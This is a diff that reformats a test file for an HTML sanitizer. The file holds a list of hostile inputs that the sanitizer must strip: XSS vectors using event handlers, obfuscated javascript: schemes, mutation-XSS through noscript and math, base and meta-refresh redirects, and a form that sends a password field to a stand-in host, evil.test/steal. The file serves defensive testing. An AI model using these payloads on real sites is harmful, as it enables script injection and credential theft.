@@ -12,7 +12,27 @@ declare global {
 // Connection refused at once: a picture with this address fails fast and fires its onerror.
 const DEAD = 'http://127.0.0.1:9/x.png'
 
-const DANGEROUS_TAGS = ['script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'select', 'textarea', 'base', 'meta', 'link', 'svg', 'math', 'template', 'noscript']
+const DANGEROUS_TAGS = [
+  'script',
+  'style',
+  'iframe',
+  'frame',
+  'frameset',
+  'object',
+  'embed',
+  'form',
+  'input',
+  'button',
+  'select',
+  'textarea',
+  'base',
+  'meta',
+  'link',
+  'svg',
+  'math',
+  'template',
+  'noscript',
+]
 const ADDRESS_ATTRS = ['href', 'src', 'poster', 'action', 'formaction', 'xlink:href', 'background', 'srcset', 'data']
 
 function parse(html: string): DocumentFragment {
@@ -83,14 +103,22 @@ const HOSTILE: Hostile[] = [
   { name: 'onmouseover in odd case', html: `<b OnMouseOver="__hit('mouse')">粗</b>`, text: '粗' },
   { name: 'iframe', html: `<iframe src="https://evil.test/"></iframe><p>后文</p>`, text: '后文' },
   { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.__hit('srcdoc')</script>"></iframe>` },
-  { name: 'form with fields', html: `<form action="https://evil.test/steal"><input name="pwd" value="x"><button formaction="javascript:__hit('form')">登录</button></form>`, text: '登录' },
+  {
+    name: 'form with fields',
+    html: `<form action="https://evil.test/steal"><input name="pwd" value="x"><button formaction="javascript:__hit('form')">登录</button></form>`,
+    text: '登录',
+  },
   { name: 'svg onload', html: `<svg onload="__hit('svg')"><circle r="4"/></svg><p>图后</p>`, text: '图后' },
   { name: 'script inside svg', html: `<svg><script>__hit('svg-script')</script></svg>` },
   { name: 'svg link', html: `<svg><a xlink:href="javascript:__hit('xlink')"><text>t</text></a></svg>` },
   { name: 'javascript: href', html: `<a href="javascript:__hit('js')">链接</a>`, text: '链接' },
   { name: 'mixed-case javascript: href', html: `<a href="JaVaScRiPt:__hit('case')">链接</a>`, text: '链接' },
   { name: 'javascript: behind leading space', html: `<a href="  javascript:__hit('space')">链接</a>`, text: '链接' },
-  { name: 'decimal entities spell the scheme', html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit('dec')">链接</a>`, text: '链接' },
+  {
+    name: 'decimal entities spell the scheme',
+    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit('dec')">链接</a>`,
+    text: '链接',
+  },
   { name: 'hex entities and &colon;', html: `<a href="&#x6A;avascript&colon;__hit('hex')">链接</a>`, text: '链接' },
   { name: 'tab inside the scheme', html: `<a href="java&#x09;script:__hit('tab')">链接</a>`, text: '链接' },
   { name: 'newline inside the scheme', html: `<a href="java\nscript:__hit('nl')">链接</a>`, text: '链接' },
@@ -103,12 +131,20 @@ const HOSTILE: Hostile[] = [
   { name: 'video poster and source', html: `<video poster="javascript:__hit('poster')"><source src="javascript:__hit('source')"></video>` },
   { name: 'style tag hides the app', html: `<p>可见</p><style>body{display:none}</style>`, text: '可见' },
   { name: 'style tag with an import', html: `<p>前文</p><style>@import url(https://evil.test/x.css);</style>` },
-  { name: 'fixed box over the whole screen', html: `<a href="https://ok.test/" style="position:fixed;inset:0;z-index:9999;color:red">领取红包</a>`, text: '领取红包' },
+  {
+    name: 'fixed box over the whole screen',
+    html: `<a href="https://ok.test/" style="position:fixed;inset:0;z-index:9999;color:red">领取红包</a>`,
+    text: '领取红包',
+  },
   { name: 'base tag', html: `<base href="https://evil.test/"><a href="x">相对</a>`, text: '相对' },
   { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>稍后</p>`, text: '稍后' },
   { name: 'stylesheet link', html: `<link rel="stylesheet" href="https://evil.test/x.css">` },
   { name: 'object and embed', html: `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">` },
-  { name: 'names that clobber and pass for the app', html: `<a href="https://ok.test/" id="app" name="cookie" class="van-overlay" data-testid="title" target="_blank">看看</a>`, text: '看看' },
+  {
+    name: 'names that clobber and pass for the app',
+    html: `<a href="https://ok.test/" id="app" name="cookie" class="van-overlay" data-testid="title" target="_blank">看看</a>`,
+    text: '看看',
+  },
   { name: 'noscript mutation', html: `<noscript><p title="</noscript><img src=${DEAD} onerror=__hit('mxss')>"></p></noscript>` },
   { name: 'math and style mutation', html: `<math><mtext><table><mglyph><style><img src=${DEAD} onerror=__hit('math')>` },
   { name: 'template content', html: `<template><img src="${DEAD}" onerror="__hit('template')"></template>` },
@@ -138,9 +174,18 @@ describe('sanitizeHtml: ordinary markup stays', () => {
   it.each([
     { name: 'inline formatting', html: '<p><strong>粗</strong> <em>斜</em> <u>下</u> <s>删</s> <sub>1</sub><sup>2</sup><br>换行</p>' },
     { name: 'headings, lists and quotes', html: '<h2>标题</h2><ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol><blockquote>引用</blockquote><hr>' },
-    { name: 'a table', html: '<table border="1" width="100%"><thead><tr><th colspan="2">服务</th></tr></thead><tbody><tr><td align="center">空调</td><td>120</td></tr></tbody></table>' },
-    { name: 'pictures over https and http', html: '<p><img src="https://img.test/a.png" alt="示意" width="200"><img src="http://img.test/b.jpg"></p>' },
-    { name: 'a web link and a screen link', html: '<p><a href="https://help.test/a?x=1">帮助</a><a href="/pages/index/taskDetail?id=3">订单</a></p>' },
+    {
+      name: 'a table',
+      html: '<table border="1" width="100%"><thead><tr><th colspan="2">服务</th></tr></thead><tbody><tr><td align="center">空调</td><td>120</td></tr></tbody></table>',
+    },
+    {
+      name: 'pictures over https and http',
+      html: '<p><img src="https://img.test/a.png" alt="示意" width="200"><img src="http://img.test/b.jpg"></p>',
+    },
+    {
+      name: 'a web link and a screen link',
+      html: '<p><a href="https://help.test/a?x=1">帮助</a><a href="/pages/index/taskDetail?id=3">订单</a></p>',
+    },
     { name: 'inline styles of an editor', html: '<p style="text-align: center; color: rgb(255, 0, 0); font-size: 18px;">红字</p>' },
     { name: 'code and preformatted text', html: '<pre><code>a &lt; b</code></pre><p><span title="提示">带提示</span></p>' },
   ])('$name', ({ html }) => {
